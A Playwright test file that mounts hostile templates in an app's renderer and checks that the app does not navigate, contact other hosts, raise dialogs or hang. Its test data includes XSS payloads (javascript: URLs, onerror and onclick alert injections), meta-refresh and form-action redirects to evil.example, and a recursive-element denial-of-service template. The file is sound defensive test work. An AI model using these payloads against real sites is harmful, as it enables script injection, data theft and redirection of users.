/*
 * Mounts unwelcome templates through the running app's own renderer, taps what they drew and
 * checks that the page did not move, contact another host, raise a dialog or throw. The rendering
 * tests keep one order: watchPage before the first load, then the app's start, then renderAndTap,
 * and expectUntouched last. Evidence gathers in two places: the Watch object on the test's side,
 * and two window globals, which vanish if the document is replaced. The first test renders nothing
 * and compares the policy in the response header with the one in the meta tag.
 */
import type { Page } from '@playwright/test';
import { test, expect } from './fixtures';
import { openApp, storeSession } from './helpers-sync';
import { waitForApp } from './helpers-session';

/**
 * Templates from a careless or hostile account server, rendered in the built app under the
 * policy it is served with: nothing may move the app, reach another host, run, or hang it.
 */

const LOCAL_HOST = /^(localhost|127\.0\.0\.1|\[::1\]|[a-z0-9-]+\.localhost)$/;

/** What the page did that a template must never make it do. */
interface Watch {
  /**
   * Full addresses, noted just before the request is aborted, so an attempt counts although it got
   * no answer.
   */
  foreignRequests: string[];
  /** Documents the page loaded in place of the app; moves between the app's own routes are not counted. */
  navigations: string[];
  dialogs: string[];
  /**
   * Messages of uncaught exceptions in the page; an action the renderer refuses must therefore not
   * surface as one.
   */
  errors: string[];
}

/**
 * Call this before the page is loaded: the init script takes effect from the next document on, and
 * requests made earlier would go unrecorded. The returned object is filled live by the handlers,
 * so its lists mean something only once the page has had time to misbehave.
 */
async function watchPage(page: Page): Promise<Watch> {
  const watch: Watch = { foreignRequests: [], navigations: [], dialogs: [], errors: [] };
  await page.addInitScript(() => {
    // The script runs anew in each document, so the list starts empty after a real navigation.
    // That loss is covered by the navigations list, which is kept outside the page.
    const seen: string[] = [];
    (window as any).__policyViolations = seen;
    document.addEventListener('securitypolicyviolation', (e) => seen.push(`${e.violatedDirective} blocked ${e.blockedURI || '(inline)'}`), true);
  });
  // Nothing leaves the machine: a request to another host is recorded and never sent.
  await page.context().route(
    (url) => !LOCAL_HOST.test(url.hostname) && url.protocol !== 'data:' && url.protocol !== 'blob:',
    (route) => {
      watch.foreignRequests.push(route.request().url());
      return route.abort();
    },
  );
  page.on('framenavigated', (frame) => {
    // Child frames are left out, because an iframe that merely opens about:blank has an empty
    // hostname and would count as a move.
    if (frame !== page.mainFrame()) return;
    const url = new URL(frame.url());
    if (!LOCAL_HOST.test(url.hostname) || url.pathname !== '/' || url.search) watch.navigations.push(frame.url());
  });
  page.on('dialog', (d) => {
    watch.dialogs.push(d.message());
    // Once a dialog listener exists, Playwright leaves the answer to it; an unanswered dialog
    // would block the page and stall the test.
    void d.dismiss();
  });
  page.on('pageerror', (e) => watch.errors.push(e.message));
  return watch;
}

/** Renders a template in the running app and taps every element that matches `tap`. */
function renderAndTap(page: Page, template: string, tap: string | null, values: Record<string, unknown> = {}) {
  // The callback runs inside the page and its argument is serialised on the way, so values can
  // hold plain data but no functions.
  return page.evaluate(
    async ({ template, tap, values }) => {
      const { renderer } = (window as any).tarvello;
      // A page loaded in the app's place would not have this.
      (window as any).__stillHere = true;
      // The host stays in the document after the call, since tests look through .attack again
      // later.
      const host = document.createElement('div');
      host.className = 'attack';
      document.body.appendChild(host);
      const started = performance.now();
      // The time covers the synchronous mount alone, not work that bindings or components put off
      // until later.
      renderer.mount(template, renderer.createScope(values), host);
      const renderMs = performance.now() - started;
      await new Promise((done) => requestAnimationFrame(() => setTimeout(done, 50)));
      // The list is fixed when queried, so elements that a tap adds are not tapped themselves.
      // click() also triggers the default action, such as following a link or submitting a form.
      if (tap) for (const el of host.querySelectorAll(tap)) (el as HTMLElement).click();
      await new Promise((done) => setTimeout(done, 50));
      // Gives strings such as "a.class=tap", the form dangerousAttribute takes apart. They are
      // read after the taps, so attributes written by an action are included.
      const attributes = [...host.querySelectorAll('*')].flatMap((el) => el.getAttributeNames().map((n) => `${el.localName}.${n}=${el.getAttribute(n)}`));
      return { renderMs, attributes, elements: host.querySelectorAll('*').length };
    },
    { template, tap, values },
  );
}

/** The page stayed where it was, quiet and responsive. */
async function expectUntouched(page: Page, watch: Watch) {
  // A refresh of 0 s would have moved the page by now.
  await page.waitForTimeout(1500);
  expect(await page.evaluate(() => (window as any).__stillHere)).toBe(true);
  expect(watch.navigations).toEqual([]);
  expect(watch.foreignRequests).toEqual([]);
  expect(watch.dialogs).toEqual([]);
  expect(watch.errors).toEqual([]);
  // A blocked load fails the test too: the renderer has to drop such markup before the browser
  // needs to step in.
  expect(await page.evaluate(() => (window as any).__policyViolations)).toEqual([]);
  // Responsive: a frame is drawn and the app still routes.
  const started = Date.now();
  await page.evaluate(() => new Promise((done) => requestAnimationFrame(done)));
  expect(Date.now() - started).toBeLessThan(2000);
  // Changing the hash keeps the document, so this adds no navigation. It does leave the app on
  // another screen, which is why it follows the other checks.
  await page.evaluate(() => (location.hash = '#/settings'));
  await expect.poll(() => page.evaluate(() => (window as any).tarvello.router.current?.route)).toBe('settings');
}

/**
 * The first pattern looks at the part before "=": "a.onclick=alert(1)" gives "a.onclick", where
 * the dot ties "on" to the start of the attribute name and keeps tags like ion-item out. The
 * second looks at the whole string, so "a.href=javascript:alert(1)" matches by its value, and
 * "evil" matches anywhere.
 */
const dangerousAttribute = (a: string) => /\.on|srcdoc|formaction|http-equiv|sanitize/i.test(a.split('=')[0]) || /=\s*(javascript|vbscript)|evil/i.test(a);

test.describe('hostile templates under the served policy', () => {
  test('the policy keeps forms, frames, plugins and base addresses to the app', async ({ page }) => {
    const response = await page.goto('/');
    const header = response?.headers()['content-security-policy'] ?? '';
    const meta = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
    // Turns "object-src 'none'; base-uri 'none';" into an object keyed by directive; the filter
    // drops the empty piece after a last semicolon. A missing policy gives an empty object, on
    // which the exact comparisons fail.
    const parse = (policy: string) =>
      Object.fromEntries(policy.split(';').map((d) => d.trim().split(/\s+/)).filter(([n]) => n).map(([name, ...values]) => [name, values.join(' ')]));
    // Browsers enforce both policies side by side, so each is checked alone and neither can hide a
    // gap in the other.
    for (const policy of [parse(header), parse(meta ?? '')]) {
      expect(policy['form-action']).toBe("'self'");
      expect(policy['object-src']).toBe("'none'");
      expect(policy['base-uri']).toBe("'none'");
      expect(policy['frame-src']).toBe("'none'");
      expect(policy['connect-src']).toContain('blob:');
    }
    // Only a header can forbid framing; in a meta tag browsers ignore it with a warning.
    expect(parse(header)['frame-ancestors']).toBe("'none'");
    expect(parse(meta ?? '')['frame-ancestors']).toBeUndefined();
  });

  test('markup that would move the app, post elsewhere or leave it does nothing', async ({ page }) => {
    const watch = await watchPage(page);
    await page.goto('/');
    await waitForApp(page);
    // The addresses come as literals, through interpolation and through vyn-href. The last link
    // reaches the page as /\evil.example/, which browsers read like //evil.example/, another host
    // despite its leading single slash.
    const result = await renderAndTap(
      page,
      '<meta http-equiv="refresh" content="0;url=https://evil.example/">' +
        '<form action="https://evil.example/post"><input name="code" value="secret"><button class="tap">Send</button></form>' +
        '<form><button class="tap" formaction="https://evil.example/post">Send here</button></form>' +
        '<form action="{{ far }}"><button class="tap">Bound</button></form>' +
        '<a class="tap" vyn-href="//evil.example/x">Away</a><a class="tap" vyn-href="{{ far2 }}">Away too</a>' +
        '<base href="https://evil.example/"><a class="tap" href="/\\evil.example/">Slashes</a>',
      '.tap',
      { far: 'https://evil.example/post', far2: '//evil.example/y' },
    );
    expect(result.attributes.filter(dangerousAttribute)).toEqual([]);
    await expectUntouched(page, watch);
  });

  test('addresses held in lists and records reach no link, image or frame', async ({ page }) => {
    const watch = await watchPage(page);
    await page.goto('/');
    await waitForApp(page);
    // A list turns into its content when made a string: ['javascript:alert(1)'] becomes
    // "javascript:alert(1)". A check that looks at strings alone would let it through to the
    // property.
    const result = await renderAndTap(
      page,
      '<iframe vyn-prop:src="list"></iframe><a class="tap" vyn-prop:href="list">Open</a>' +
        '<img vyn-prop:src="list"><ion-item class="tap" vyn-prop:href="list">Item</ion-item>' +
        '<a class="tap" vyn-prop:href="record">Record</a><img vyn-prop:src="far">',
      '.tap',
      { list: ['javascript:alert(1)'], record: { href: 'javascript:alert(2)' }, far: ['//evil.example/i.png'] },
    );
    expect(result.attributes.filter(dangerousAttribute)).toEqual([]);
    // Properties are read as well, because a custom element such as ion-item need not mirror a
    // property in an attribute. Images have no href, so they fall through to src.
    const properties = await page.evaluate(() =>
      [...document.querySelectorAll('.attack a, .attack img, .attack ion-item')].map((el) => String((el as any).href ?? (el as any).src ?? '')),
    );
    expect(properties.filter((p) => /^javascript:|evil/i.test(p))).toEqual([]);
    await expectUntouched(page, watch);
  });

  test('actions cannot write code-bearing page state through the nodes they reach', async ({ page }) => {
    const watch = await watchPage(page);
    await page.goto('/');
    await waitForApp(page);
    const actions = [
      "$event.target.href = 'javascript:alert(1)'",
      "$event.target.form.action = 'https://evil.example/'",
      "$event.target.attributes.title.value = 'x'",
      "$event.target.toggleAttribute('onfocus'); $event.target.attributes.onfocus.value = 'alert(1)'",
      "$event.target.setAttribute('onclick', 'alert(1)')",
      "$event.target.insertAdjacentHTML('beforeend', '<img src=x onerror=alert(1)>')",
      "$event.target.parentNode.appendChild($event.target.ownerDocument.createElement('iframe'))",
      "$event.target.style.backgroundImage = 'url(https://evil.example/)'",
      "$event.view.location = 'https://evil.example/'",
      "$event.composedPath()[4].location.href = 'https://evil.example/'",
    ];
    // Each action gets its own link and form. Double quotes are escaped because the attribute is
    // delimited by them; the single quotes inside the actions can stay.
    const template =
      actions.map((a) => `<form><a class="tap" title="t" vyn-click="${a.replace(/"/g, '&quot;')}">A</a></form>`).join('') +
      '<template><img src="x" onerror="alert(1)"></template><div class="tap" vyn-click="host.appendChild(host.firstChild)">Move</div>';
    const result = await renderAndTap(page, template, '.tap');
    expect(result.attributes.filter(dangerousAttribute)).toEqual([]);
    expect(await page.locator('.attack template, .attack iframe').count()).toBe(0);
    await expectUntouched(page, watch);
  });

  test('two in-app links that render each other stop, and the app stays responsive', async ({ page, context, accountApi, office }) => {
    const current = await office.get('/settings/1/23');
    const content = structuredClone(current.content);
    content.templates ??= {};
    content.templates.item ??= {};
    // Each link's own view holds two more links.
    content.templates.item.inapplink =
      '<ion-button>{{ label }}</ion-button><vyn-in-app-link item-label="a"></vyn-in-app-link><vyn-in-app-link item-label="b"></vyn-in-app-link>';
    // The changed content goes out under the same major and minor number, so the revision in the
    // answer is what tells the app's new copy from its old one.
    const published = await office.post('/settings', { major_version: 1, minor_version: 23, content });

    await storeSession(context, accountApi, 'driver1');
    const watch = await watchPage(page);
    await openApp(page);
    await waitForApp(page);
    await expect
      .poll(() => page.evaluate(() => (window as any).tarvello.settingsResource.getVersion().revision), { timeout: 20_000 })
      .toBe(published.revision);
    // Nothing is tapped, as the drawing itself is under test. By the template, 511 links with a
    // button each come to about 1,022 elements, well below the limit of 5000.
    const result = await renderAndTap(page, '<vyn-in-app-link item-href="https://example.com/terms" item-label="Terms"></vyn-in-app-link>', null);
    // Eight levels of a doubling element are 511 links; without a bound it would never end.
    expect(result.elements).toBeLessThan(5000);
    expect(result.renderMs).toBeLessThan(5000);
    await expectUntouched(page, watch);
  });
});
